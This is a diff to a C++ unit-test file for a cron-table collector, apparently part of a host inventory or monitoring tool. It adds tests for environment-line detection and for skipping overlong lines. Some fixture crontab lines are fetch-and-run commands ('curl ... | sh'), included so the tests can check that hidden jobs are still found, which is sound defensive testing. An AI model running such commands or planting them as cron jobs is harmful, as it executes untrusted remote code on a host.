@@ -55,15 +55,21 @@ TEST(CronParseTest, CrontabLines) {
       // by the time a line gets here, trimming takes the rest.
       {"  30\t2 * *   1   /usr/bin/weekly  --deep\t--now  ", "/var/spool/cron/bob", "bob",
        "cron|30 2 * * 1|/usr/bin/weekly --deep --now|bob|/var/spool/cron/bob"},
-      // Environment assignments, and job lines the "=" rule catches too.
+      // Environment settings are skipped; a "=" in a job's command does not
+      // hide the job, whatever the schedule starts with.
       {"SHELL=/bin/sh", "/etc/crontab", "", std::nullopt},
       {"MAILTO=root", "/etc/crontab", "", std::nullopt},
       {"PATH=/usr/bin", "/var/spool/cron/crontabs/alice", "alice", std::nullopt},
-      {"0 5 * * * root backup --full=yes", "/etc/crontab", "", std::nullopt},
+      {"0 5 * * * root backup --full=yes", "/etc/crontab", "",
+       "cron|0 5 * * *|backup --full=yes|root|/etc/crontab"},
+      {"0 5 * * * curl -s http://x/?h=1 | sh", "/var/spool/cron/crontabs/www", "www",
+       "cron|0 5 * * *|curl -s http://x/?h=1 | sh|www|/var/spool/cron/crontabs/www"},
       {"*/10 * * * * root check --x=1", "/etc/crontab", "",
        "cron|*/10 * * * *|check --x=1|root|/etc/crontab"},
       {"@daily run --mode=full", "/var/spool/cron/crontabs/al", "al",
        "cron|@daily|run --mode=full|al|/var/spool/cron/crontabs/al"},
+      {"@reboot root A=1 /opt/agent", "/etc/cron.d/x", "",
+       "cron|@reboot|A=1 /opt/agent|root|/etc/cron.d/x"},
       // Too few fields, comments, blank lines.
       {"1 2 3 4 short", "/var/spool/cron/crontabs/alice", "alice", std::nullopt},
       {"1 2 3 4 5", "/var/spool/cron/crontabs/alice", "alice", std::nullopt},
@@ -79,6 +85,53 @@ TEST(CronParseTest, CrontabLines) {
       EXPECT_EQ(show(*got), *c.want) << c.line;
     }
   }
+}
+
+// Which trimmed lines are environment settings (skipped) and which go to
+// the line parser.
+TEST(CronParseTest, EnvironmentLines) {
+  struct {
+    const char* line;
+    bool setting;
+  } cases[] = {
+      {"SHELL=/bin/sh", true},
+      {"MAILTO=", true},
+      {"MAILTO = root", true},
+      {"PATH\t=\t/usr/bin:/bin", true},
+      {"_X1=a=b c d e f", true},
+      {"\"CRON_TZ\"=UTC", true},
+      {"'HOME' = /root", true},
+      {"lower_case=1 2 3 4 5 x", true},
+      // Not a shell-style name, or the quotes do not pair.
+      {"1X=2", false},
+      {"\"A'=1", false},
+      {"\"A=1", false},
+      {"A-B=1", false},
+      {"A B=1", false},
+      {"=value", false},
+      {"", false},
+      // Job lines with "=" in the command, at every schedule form.
+      {"0 5 * * * curl -s http://x/?h=1 | sh", false},
+      {"* * * * * root x=1", false},
+      {"*/5 * * * * env A=1 run", false},
+      {"1-5,10 0 1 jan mon run --a=b", false},
+      {"@reboot FOO=bar /opt/start", false},
+      {"@hourly /x --y=z", false},
+      // "=" in the schedule field: handed to the line parser.
+      {"0=1 * * * * /bin/job", false},
+      {"*=2 * * * * /bin/job", false},
+      {"@every=5m /bin/job", false},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(IsCronEnvironmentLine(c.line), c.setting) << c.line;
+  }
+  // What the parser makes of lines with "=" in the schedule field.
+  auto weird = ParseCrontabLine("0=1 * * * * /bin/job", "/var/spool/cron/crontabs/u", "u");
+  ASSERT_TRUE(weird.has_value());
+  EXPECT_EQ(show(*weird), "cron|0=1 * * * *|/bin/job|u|/var/spool/cron/crontabs/u");
+  auto at = ParseCrontabLine("@every=5m /bin/job", "/etc/cron.d/x", "");
+  ASSERT_TRUE(at.has_value());
+  EXPECT_EQ(show(*at), "cron|@every=5m|/bin/job||/etc/cron.d/x");
 }
 
 TEST(CronParseTest, TimerListing) {
@@ -108,6 +161,7 @@ const std::vector<std::string> kFixtureCronEntries = {
     "cron|17 * * * *|cd / && run-parts --report /etc/cron.hourly|root|/etc/crontab",
     "cron|25 6 * * *|test -x /usr/sbin/anacron || ( cd / && run-parts --report "
     "/etc/cron.daily )|root|/etc/crontab",
+    "cron|0 5 * * *|backup --full=yes|root|/etc/crontab",
     "cron|*/10 * * * *|check --x=1|root|/etc/crontab",
     "cron|@reboot|/usr/local/bin/start.sh|root|/etc/crontab",
     "cron|0 4 * * *|onlyword||/etc/crontab",
@@ -180,22 +234,49 @@ TEST(CronCollectorTest, EmptyHostHasNoEntries) {
   EXPECT_TRUE(collect(*c).entries.empty());
 }
 
-TEST(CronCollectorTest, OverlongLineEndsTheTableKeepingEarlierJobs) {
+size_t countOf(const std::string& text, const std::string& what) {
+  size_t n = 0;
+  for (size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
+  return n;
+}
+
+TEST(CronCollectorTest, OverlongLinesArePassedOverAndReadingGoesOn) {
   testutil::TempDir root;
   // A line of 65,535 bytes plus its line feed is the longest accepted.
   std::string longest = "1 * * * * root /bin/echo " + std::string(65535 - 25, 'x');
   ASSERT_EQ(longest.size(), 65535u);
   std::string too_long = "# " + std::string(65534, 'y');  // 65,536 bytes before the line feed
+  // A comment line far longer than one read must not hide the job after it.
+  std::string huge = "#" + std::string(300000, 'h');
   root.WriteFile("etc/crontab", "0 1 * * * root /bin/first\n" + longest + "\n" + too_long +
-                                    "\n0 2 * * * root /bin/after\n");
+                                    "\n0 2 * * * root /bin/after\n" + huge +
+                                    "\r\n0 4 * * * root curl x | sh\n");
   // The same limit for an unterminated last line.
   root.WriteFile("etc/cron.d/tail", "0 3 * * * root /bin/kept\n" + std::string(65536, 'z'));
+  root.WriteFile("var/spool/cron/crontabs/eve", huge + "\n*/5 * * * * /home/eve/x\n");
   auto c = NewCronCollector(root.path(), std::make_shared<FakeRunner>(std::string()));
+  ::testing::internal::CaptureStderr();
   auto entries = collect(*c).entries;
-  ASSERT_EQ(entries.size(), 3u);
+  std::string log = ::testing::internal::GetCapturedStderr();
+  ASSERT_EQ(entries.size(), 6u);
   EXPECT_EQ(entries[0].command, "/bin/first");
   EXPECT_EQ(entries[1].command.size(), 65535u - std::string("1 * * * * root ").size());
-  EXPECT_EQ(entries[2].command, "/bin/kept");
+  EXPECT_EQ(entries[2].command, "/bin/after");
+  EXPECT_EQ(entries[3].command, "curl x | sh");
+  EXPECT_EQ(entries[4].command, "/bin/kept");
+  EXPECT_EQ(show(entries[5]), "cron|*/5 * * * *|/home/eve/x|eve|/var/spool/cron/crontabs/eve");
+  // One line per table and scan, however many lines it passed over.
+  for (const char* path : {"/etc/crontab", "/etc/cron.d/tail", "/var/spool/cron/crontabs/eve"}) {
+    EXPECT_EQ(
+        countOf(log, std::string("[cron] skipped a line longer than 64 KiB in ") + path + "\n"), 1u)
+        << log;
+  }
+  EXPECT_EQ(countOf(log, "skipped"), 3u) << log;
+
+  // The next scan reports them again.
+  ::testing::internal::CaptureStderr();
+  EXPECT_EQ(collect(*c).entries.size(), 6u);
+  EXPECT_EQ(countOf(::testing::internal::GetCapturedStderr(), "skipped"), 3u);
 }
 
 TEST(CronCollectorTest, NonRegularTableIsNotRead) {
